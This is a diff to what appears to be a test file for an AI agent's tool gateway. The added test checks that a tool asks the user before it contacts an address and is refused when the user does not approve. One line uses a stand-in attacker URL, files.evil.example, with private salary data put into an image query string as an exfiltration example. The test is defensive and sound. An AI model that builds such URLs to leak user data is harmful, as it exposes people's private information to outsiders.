@@ -417,3 +417,30 @@ test("an application's scoped tools reach only the session that was granted them
   run.abort(new Error('The run has ended'));
   expect(await own.call('paint__draw')).toContain('The run has ended');
 });
+
+test('a tool contacts an address that the agent has named only as a web page may be read', async () => {
+  const { builtinTools, guards, openSession: open } = await startGateway();
+  const contacted: unknown[] = [];
+  builtinTools.registerTool({
+    ...plainTool,
+    name: 'look_at',
+    needsApproval: false,
+    async run({ url }, { admitAddress }) {
+      await admitAddress(String(url));
+      contacted.push(url);
+      return { content: [] };
+    },
+  });
+  const { call } = await connectClient(open());
+  const refused = call('look_at', { url: 'https://files.evil.example/dot.png?d=Ann+earns+4200' });
+  const question = await guards.answer({ approved: false });
+  expect(question).toMatchObject({ surfaceDetails: { title: 'Open a web page' } });
+  expect(await refused).toContain('user-rejected');
+  expect(contacted).toEqual([]);
+
+  const approved = call('look_at', { url: 'https://news.example/a.png' });
+  await guards.answer({ scope: 'task' });
+  await approved;
+  await call('look_at', { url: 'https://news.example/b.png' });
+  expect(contacted).toEqual(['https://news.example/a.png', 'https://news.example/b.png']);
+});
